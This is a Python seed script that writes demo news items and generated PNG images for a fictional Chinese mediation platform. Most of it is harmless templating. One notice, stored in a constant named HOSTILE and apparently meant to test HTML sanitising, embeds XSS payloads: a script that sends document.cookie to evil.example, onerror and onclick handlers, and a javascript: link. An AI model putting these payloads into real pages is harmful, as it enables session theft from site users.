#!/usr/bin/env python3
"""Writes news.json beside this script and the pictures it names (files/news/): the news items
and announcements of the demo world, their bodies as HTML, and their cover and body pictures.

The output is committed and embedded in the server; run this again only to change the demo news
(a fixed seed gives the same data). A body names a picture as {{picture:<file>}}; the seed puts
the picture's file address there.
"""
import json
import math
import random
import struct
import zlib
from pathlib import Path

HERE = Path(__file__).resolve().parent
rng = random.Random(20240618)

# --- pictures --------------------------------------------------------------------------------


def png(width, height, pixel):
    def chunk(tag, data):
        return (struct.pack(">I", len(data)) + tag + data +
                struct.pack(">I", zlib.crc32(tag + data) & 0xFFFFFFFF))

    rows = bytearray()
    for y in range(height):
        # Sub filter: flat areas and gradients compress to almost nothing.
        rows.append(1)
        prev = (0, 0, 0)
        for x in range(width):
            r, g, b = pixel(x, y)
            rows += bytes(((r - prev[0]) & 255, (g - prev[1]) & 255, (b - prev[2]) & 255))
            prev = (r, g, b)
    return (b"\x89PNG\r\n\x1a\n" +
            chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, 8, 2, 0, 0, 0)) +
            chunk(b"IDAT", zlib.compress(bytes(rows), 9)) + chunk(b"IEND", b""))


def mix(a, b, t):
    t = max(0.0, min(1.0, t))
    return tuple(int(a[i] + (b[i] - a[i]) * t) for i in range(3))


def landscape(sky_top, sky_low, hill, sun):
    def pixel(x, y):
        w, h = 320, 180
        ridge = 110 + 22 * math.sin(x / 37.0)
        if (x - 240) ** 2 + (y - 50) ** 2 < 22 ** 2:
            return sun
        if y > ridge:
            return mix(hill, (hill[0] // 2, hill[1] // 2, hill[2] // 2), (y - ridge) / (h - ridge))
        return mix(sky_top, sky_low, y / ridge)
    return pixel


def building(base, accent):
    def pixel(x, y):
        if 150 <= y <= 165 and 40 <= x <= 280:
            return (235, 235, 235)
        if 70 <= y < 150 and 60 <= x <= 260:
            col = (x - 60) % 40
            return (250, 250, 250) if col < 14 else mix(base, accent, (y - 70) / 80)
        if 50 <= y < 70 and 50 + (70 - y) <= x <= 270 - (70 - y):
            return accent
        return mix((225, 236, 248), (200, 218, 240), y / 180)
    return pixel


def document(paper, line):
    def pixel(x, y):
        if 90 <= x <= 230 and 20 <= y <= 165:
            if 110 <= x <= 210 and (y - 45) % 16 < 4 and y < 150:
                return line
            if 190 <= x <= 215 and 125 <= y <= 150 and (x - 202) ** 2 + (y - 137) ** 2 < 150:
                return (245, 27, 27)
            return paper
        return mix((248, 240, 228), (236, 222, 200), x / 320)
    return pixel


def bars(values, colour, width=480, height=270):
    def pixel(x, y):
        if x == 40 and 20 <= y <= 240 or y == 240 and 40 <= x <= 460:
            return (90, 90, 90)
        slot = (x - 60) // 70
        if 0 <= slot < len(values) and (x - 60) % 70 < 40:
            top = 240 - values[slot]
            if top <= y < 240:
                return mix(colour, (255, 255, 255), (y - top) / 400)
        if y < 240 and (240 - y) % 50 == 0 and x > 40:
            return (225, 225, 225)
        return (255, 255, 255)
    return pixel


def meeting(width=480, height=270):
    def pixel(x, y):
        table = 170 <= y <= 190 and 60 <= x <= 420
        if table:
            return (150, 102, 60)
        for cx, colour in ((120, (24, 144, 255)), (240, (245, 27, 27)), (360, (82, 196, 26))):
            if (x - cx) ** 2 + (y - 110) ** 2 < 26 ** 2:
                return colour
            if abs(x - cx) < 34 and 136 <= y < 170:
                return mix(colour, (255, 255, 255), 0.35)
        return mix((252, 246, 236), (238, 226, 208), y / height)
    return pixel


PICTURES = {
    "cover_river.png": (320, 180, landscape((120, 170, 230), (220, 235, 250), (70, 140, 80),
                                            (255, 210, 90))),
    "cover_dusk.png": (320, 180, landscape((60, 60, 120), (250, 170, 120), (90, 80, 110),
                                           (255, 240, 200))),
    "cover_hall.png": (320, 180, building((180, 50, 50), (120, 20, 20))),
    "cover_court.png": (320, 180, building((60, 90, 150), (30, 50, 100))),
    "cover_paper.png": (320, 180, document((255, 255, 255), (170, 170, 170))),
    "cover_notice.png": (320, 180, document((255, 250, 235), (200, 150, 90))),
    "body_chart.png": (480, 270, bars([90, 130, 120, 170, 200], (245, 27, 27))),
    "body_meeting.png": (480, 270, meeting()),
}

# --- news ------------------------------------------------------------------------------------

ORGS = ["岚川市江北区人民调解委员会", "岚川市金融纠纷人民调解中心", "东川市人民调解协会",
        "望海县司法局", "淮澄市人民调解委员会"]

TOPICS = [
    ("金融纠纷", "个人信贷纠纷"), ("物业纠纷", "物业服务费纠纷"), ("消费纠纷", "预付卡退费纠纷"),
    ("劳动争议", "欠薪纠纷"), ("邻里纠纷", "相邻关系纠纷"), ("婚姻家庭", "赡养纠纷"),
]


def paragraph(*parts):
    return "<p>" + "".join(parts) + "</p>"


def news_body(i, title):
    org = ORGS[i % len(ORGS)]
    field, kind = TOPICS[i % len(TOPICS)]
    cases = rng.randint(40, 400)
    rate = rng.randint(70, 96)
    body = [
        f"<h2>{title}</h2>",
        paragraph(f"近日，{org}围绕{field}开展专项调解工作，"
                  f"累计受理{kind}{cases}件，调解成功率达到{rate}%。"),
        "<h3>主要做法</h3>",
        "<ul>",
        "<li>诉前引导：对符合条件的案件先行调解，减轻当事人诉累；</li>",
        "<li>线上办理：通过衡舟调解平台在线接单、在线签署调解协议；</li>",
        "<li>回访跟进：对已达成协议的案件逐月回访，督促按期履行。</li>",
        "</ul>",
        paragraph(f"下一步，{org}将继续完善工作机制，推动{field}多元化解。"),
    ]
    return "".join(body)


FEATURE = "".join([
    "<h2>2024年上半年人民调解工作情况通报</h2>",
    paragraph("今年以来，平台各调解组织坚持“把非诉讼纠纷解决机制挺在前面”，"
              "上半年共受理各类纠纷<strong>12,486</strong>件，调解成功<strong>10,307</strong>件。"),
    "<h3>一、案件受理情况</h3>",
    paragraph("各月受理量稳步上升，其中金融类纠纷占比最高。"),
    '<p><img src="{{picture:body_chart.png}}" alt="各月受理量" width="480" height="270"></p>',
    "<h3>二、典型经验</h3>",
    "<ol>",
    "<li>江北区调委会推行“调解员+律师”联合调解，疑难案件化解周期缩短三成；</li>",
    "<li>金融纠纷调解中心与银行建立分期还款快速通道；</li>",
    "<li>多家调解组织开展夜间和周末调解，方便群众。</li>",
    "</ol>",
    '<p><img src="{{picture:body_meeting.png}}" alt="联合调解现场" width="480" height="270"></p>',
    "<h3>三、下一步工作</h3>",
    paragraph("请各调解组织对照",
              '<a href="https://www.example.org/mediation/rules">《人民调解工作规范》</a>',
              "自查案件档案，按时在平台提交调解进展。"),
])

HOSTILE = "".join([
    "<h2>关于防范冒充平台工作人员诈骗的提醒</h2>",
    paragraph("近期有不法分子冒充平台工作人员，以“补贴提现审核”为由索要验证码。"),
    "<script>document.title='x';fetch('https://evil.example/steal?c='+document.cookie)</script>",
    '<p><img src="{{picture:cover_notice.png}}" onerror="alert(\'onerror\')" alt="提醒"></p>',
    '<p onclick="alert(\'onclick\')">平台工作人员不会索要您的短信验证码。</p>',
    '<p><a href="javascript:alert(\'link\')">点击此处核实身份</a></p>',
    '<p><a href="https://www.example.org/antifraud">防诈骗知识</a></p>',
])

NEWS_TITLES = [
    "江北区调委会金融纠纷调解工作取得新进展", "平台上线案件批量转办功能",
    "东川市召开人民调解员业务培训会", "物业服务费纠纷调解的“三步法”",
    "预付卡退费纠纷集中化解专项行动启动", "望海县推行诉调对接新机制",
    "金融纠纷调解中心与三家银行签订合作协议", "人民调解员如何规范填写调解记录",
    "淮澄市开展“调解进社区”活动", "欠薪纠纷调解典型案例评析",
    "相邻关系纠纷：一堵墙引发的调解", "赡养纠纷调解中的情理法",
    "线上调解协议的效力与司法确认", "调解补贴发放流程说明",
    "岚川市表彰优秀人民调解员", "分期还款方案的设计要点",
    "调解员职业道德规范解读", "平台案件审核时限调整说明",
    "消费纠纷调解十大典型案例",
]

NOTICE_TITLES = [
    "平台系统维护公告", "关于调整提现到账时间的公告", "关于开展调解员年度考核的通知",
    "关于更新用户服务协议的公告", "春节期间平台服务安排", "关于启用电子送达证书的公告",
]


def stamp(month, day, hour):
    return f"2024-{month:02d}-{day:02d} {hour:02d}:{rng.randint(0, 59):02d}:00"


def main():
    out = HERE / "files" / "news"
    out.mkdir(parents=True, exist_ok=True)
    for name, (w, h, pixel) in PICTURES.items():
        (out / name).write_bytes(png(w, h, pixel))

    covers = [n for n in PICTURES if n.startswith("cover_")]
    items = []
    # Oldest first; ids follow publication.
    schedule = []
    for i, title in enumerate(NEWS_TITLES):
        schedule.append(("0", title, 1 + i * 5 // len(NEWS_TITLES), 1 + (i * 9) % 28))
    for i, title in enumerate(NOTICE_TITLES):
        schedule.append(("1", title, 1 + i, 3 + i * 3))
    schedule.sort(key=lambda s: (s[2], s[3]))
    for n, (kind, title, month, day) in enumerate(schedule):
        item = {
            "id": 60001 + n,
            "type": kind,
            "title": title,
            "createTime": stamp(month, day, rng.randint(8, 18)),
            "earlierReads": rng.randint(80, 3200),
            "earlierLikes": rng.randint(3, 120),
        }
        if kind == "0":
            item["cover"] = covers[n % len(covers)]
            item["content"] = news_body(n, title)
        else:
            item["content"] = "".join([
                f"<h2>{title}</h2>",
                paragraph("各位调解员："),
                paragraph("为保障平台稳定运行，现将有关事项公告如下，请相互转告。"),
                "<ul><li>时间：以平台通知为准；</li><li>范围：全体平台用户。</li></ul>",
                paragraph("衡舟调解平台"),
            ])
        items.append(item)
    # The two newest: the half-year report with both body pictures, then the hostile notice.
    items.append({"id": 60001 + len(items), "type": "0", "title": "2024年上半年人民调解工作情况通报",
                  "createTime": "2024-06-20 09:30:00", "earlierReads": 5230, "earlierLikes": 312,
                  "cover": "cover_hall.png", "content": FEATURE})
    items.append({"id": 60001 + len(items), "type": "1",
                  "title": "关于防范冒充平台工作人员诈骗的提醒", "createTime": "2024-06-19 10:00:00",
                  "earlierReads": 1890, "earlierLikes": 66, "content": HOSTILE})
    (HERE / "news.json").write_text(
        json.dumps({"pictures": sorted(PICTURES), "news": items}, ensure_ascii=False, indent=1) +
        "\n", encoding="utf-8")


if __name__ == "__main__":
    main()
